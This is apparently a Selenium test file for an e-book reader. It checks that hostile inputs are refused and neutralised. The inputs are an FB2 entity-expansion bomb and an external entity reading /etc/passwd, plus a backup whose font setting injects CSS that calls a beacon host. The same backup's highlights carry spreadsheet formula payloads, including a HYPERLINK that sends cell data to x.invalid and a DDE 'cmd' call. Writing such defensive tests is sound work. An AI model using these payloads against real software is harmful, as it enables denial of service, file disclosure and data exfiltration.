// Hostile files met in the real window: an FB2 whose few kilobytes declare entities that expand to
// gigabytes or name a file to read, and a backup whose settings would write style rules into every
// text page and whose annotations would run as spreadsheet formulas once exported as CSV. Each gets a
// clear answer at once, the page stays usable, and nothing stored before is lost.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdtempSync, readFileSync, rmSync, writeFileSync, statSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { By } from 'selenium-webdriver';
import { startReader, fixture, skipWithoutFixtures, openInPage, inPage, clearSavePrompt } from './harness.js';

const NS = 'xmlns="http://www.gribuser.ru/xml/fictionbook/2.0"';
const DTD_NOTICE = 'FB2 error: the file declares a document type (DTD) of its own, which FB2 books never need; it was not read';
const WEB_PROCESS_BOUND_BYTES = 1.5 * 1024 ** 3;

// Ten levels of ten: "ha" written 10^10 times once expanded, from about a kilobyte on disk.
function laughsFb2() {
  const entities = ['<!ENTITY l0 "ha">'];
  for (let i = 1; i <= 10; i += 1) entities.push(`<!ENTITY l${i} "${`&l${i - 1};`.repeat(10)}">`);
  return `<?xml version="1.0" encoding="UTF-8"?>\n<!DOCTYPE FictionBook [\n${entities.join('\n')}\n]>\n` +
    `<FictionBook ${NS}><description><title-info><book-title>Laughs</book-title></title-info></description>` +
    `<body><section><p>&l10;</p></section></body></FictionBook>\n`;
}

const EXTERNAL_FB2 = `<?xml version="1.0"?>\n<!DOCTYPE FictionBook [<!ENTITY secret SYSTEM "file:///etc/passwd">]>\n` +
  `<FictionBook ${NS}><body><section><p>Leaked: &secret;</p></section></body></FictionBook>\n`;

function childPids(pid) {
  return readFileSync(`/proc/${pid}/task/${pid}/children`, 'utf8').trim().split(/\s+/).filter(Boolean).map(Number);
}

const comm = (pid) => readFileSync(`/proc/${pid}/comm`, 'utf8');

// The resident size of the program's web processes, through the driver's child, the program.
function webProcessBytes(run) {
  const program = childPids(run.driverPid).find((pid) => comm(pid).startsWith('tavro'));
  let total = 0;
  for (const pid of childPids(program).filter((p) => comm(p).startsWith('WebKitWebProces'))) {
    const rss = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
    total += rss ? Number(rss[1]) * 1024 : 0;
  }
  return total;
}

const notice = (driver) => driver.executeScript("return document.getElementById('notif')?.textContent || ''");

test('an FB2 declaring nested or external entities is refused at once with a message, the page stays usable', { timeout: 240000 }, async (t) => {
  if (skipWithoutFixtures(t)) return;
  const work = mkdtempSync(join(tmpdir(), 'tavro-bad-fb2-'));
  const laughs = join(work, 'laughs.fb2');
  const external = join(work, 'external.fb2');
  writeFileSync(laughs, laughsFb2());
  writeFileSync(external, EXTERNAL_FB2);
  assert.ok(statSync(laughs).size < 4096, 'the bomb stays small on disk');

  // Given on the command line, as a file manager would hand it over.
  const run = await startReader({ args: [laughs] });
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  await driver.wait(async () => (await notice(driver)) === DTD_NOTICE, 60000, 'the refusal of the nested entities');
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES, `web process within ${WEB_PROCESS_BOUND_BYTES} bytes`);
  assert.equal(await driver.executeScript("return document.getElementById('loading').classList.contains('active')"), false);
  assert.equal(await driver.executeScript('return state.fullText'), '');

  await inPage(driver, "document.getElementById('notif').textContent = ''; return true;");
  await openInPage(driver, external);
  await driver.wait(async () => (await notice(driver)) === DTD_NOTICE, 30000, 'the refusal of the external entity');
  assert.doesNotMatch(await driver.executeScript('return document.body.textContent'), /root:x:0:0/);

  // The reader goes on: a real FB2 opens and shows its text.
  await openInPage(driver, fixture('fb2/pandoc-writer-nested-sections-notes.fb2'));
  await driver.wait(
    () => driver.executeScript("return state.fileType === 'fb2' && state.txtPages.length > 0 && !document.getElementById('loading').classList.contains('active')"),
    60000,
    'the sample FB2 open',
  );
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES);
});

const BEACON = 'x.invalid';
const HOSTILE_SETTINGS = {
  fontFamily: `Lora"}\nbody{background:url(http://${BEACON}/beacon.png)}\n.x{font-family:"`,
  fontSize: '400',
  lineHeight: '1.9',
  theme: 'sepia',
};
const FORMULAS = ['=HYPERLINK("http://x.invalid/?"&A1,"open")', '+cmd|" /C calc"!A0', '-2+3', '@SUM(A1:A9)'];

function hostileBackup() {
  return {
    _tavro: true,
    version: 3,
    exportedAt: '2026-01-02T03:04:05.000Z',
    settings: HOSTILE_SETTINGS,
    // Highlights without a book key belong to every book, so they show in the open book's export.
    highlights: FORMULAS.map((text, i) => ({ id: 9000 + i, text, color: 'yellow', page: i === 0 ? '=1+1' : i + 1, note: i === 1 ? '=note' : '', tags: [], ts: '2026-01-02T03:04:05.000Z' })),
    bookmarks: [],
  };
}

test('a backup cannot write style rules through its font setting, and its formulas leave the CSV export as text', { timeout: 240000 }, async (t) => {
  if (skipWithoutFixtures(t)) return;
  const work = mkdtempSync(join(tmpdir(), 'tavro-bad-backup-'));
  const backup = join(work, 'hostile.tavro');
  writeFileSync(backup, JSON.stringify(hostileBackup()));

  const run = await startReader({ args: [backup] });
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  const restore = await driver.wait(
    async () => {
      const buttons = await driver.findElements(By.xpath("//button[normalize-space(.)='Restore']"));
      for (const button of buttons) if (await button.isDisplayed()) return button;
      return null;
    },
    30000,
    'the restore question',
  );
  await restore.click();
  await driver.wait(
    () => driver.executeScript("return (document.getElementById('backup-status')?.textContent || '').startsWith('✓ Restored')"),
    30000,
    'the restore summary',
  );
  assert.match(await driver.executeScript("return document.getElementById('backup-status').textContent"), /4 highlights.*\(2 invalid values skipped\)/);
  const stored = await driver.executeScript(
    "return ['tavro_font_family', 'tavro_font_size', 'tavro_line_height', 'tavro_theme'].map((k) => localStorage.getItem(k))",
  );
  assert.deepEqual(stored, [null, null, '1.9', 'sepia']);
  await driver.executeScript("closeTavroBackup()");

  await openInPage(driver, fixture('txt/pride-and-prejudice-pg1342.txt'));
  await driver.wait(
    () => driver.executeScript("return state.txtPages.length > 0 && document.querySelector('#txt-viewer p') && !document.getElementById('loading').classList.contains('active')"),
    120000,
    'the text book shown',
  );
  await clearSavePrompt(driver);
  const styles = await driver.executeScript(`
    const page = document.querySelector('#txt-viewer .txt-page');
    const sheets = [...document.styleSheets].map((sheet) => { try { return [...sheet.cssRules].map((r) => r.cssText).join('\\n'); } catch { return ''; } });
    return { family: getComputedStyle(page).fontFamily, size: getComputedStyle(page).fontSize, inline: page.getAttribute('style'), sheets: sheets.join('\\n') };`);
  assert.doesNotMatch(styles.inline, new RegExp(BEACON.replace('.', '\\.')));
  assert.doesNotMatch(styles.sheets, new RegExp(BEACON.replace('.', '\\.')));
  assert.match(styles.family, /^"?Lora"?,/);
  assert.equal(styles.size, '17px');

  // The export, as the user reaches it: the menu, its item, the CSV button.
  await driver.findElement(By.id('menu-btn')).click();
  await driver.wait(() => driver.findElement(By.id('menu-export')).isDisplayed(), 5000);
  await driver.findElement(By.id('menu-export')).click();
  await driver.wait(() => driver.findElement(By.id('export-fmt-csv')).isDisplayed(), 10000, 'the export dialog');
  await driver.findElement(By.id('export-fmt-csv')).click();
  await driver.wait(() => driver.executeScript("return document.getElementById('export-text').value.startsWith('Type,Category')"), 10000);
  const rows = (await driver.executeScript("return document.getElementById('export-text').value")).trim().split('\n').slice(1);
  assert.equal(rows.length, FORMULAS.length);
  assert.ok(rows[0].startsWith(`Highlight,"Key idea","'=1+1","'=HYPERLINK(""http://x.invalid/?""&A1,""open"")"`), rows[0]);
  assert.ok(rows[1].startsWith(`Highlight,"Key idea",2,"'+cmd|"" /C calc""!A0","'=note"`), rows[1]);
  assert.ok(rows[2].startsWith(`Highlight,"Key idea",3,"'-2+3"`), rows[2]);
  assert.ok(rows[3].startsWith(`Highlight,"Key idea",4,"'@SUM(A1:A9)"`), rows[3]);
});
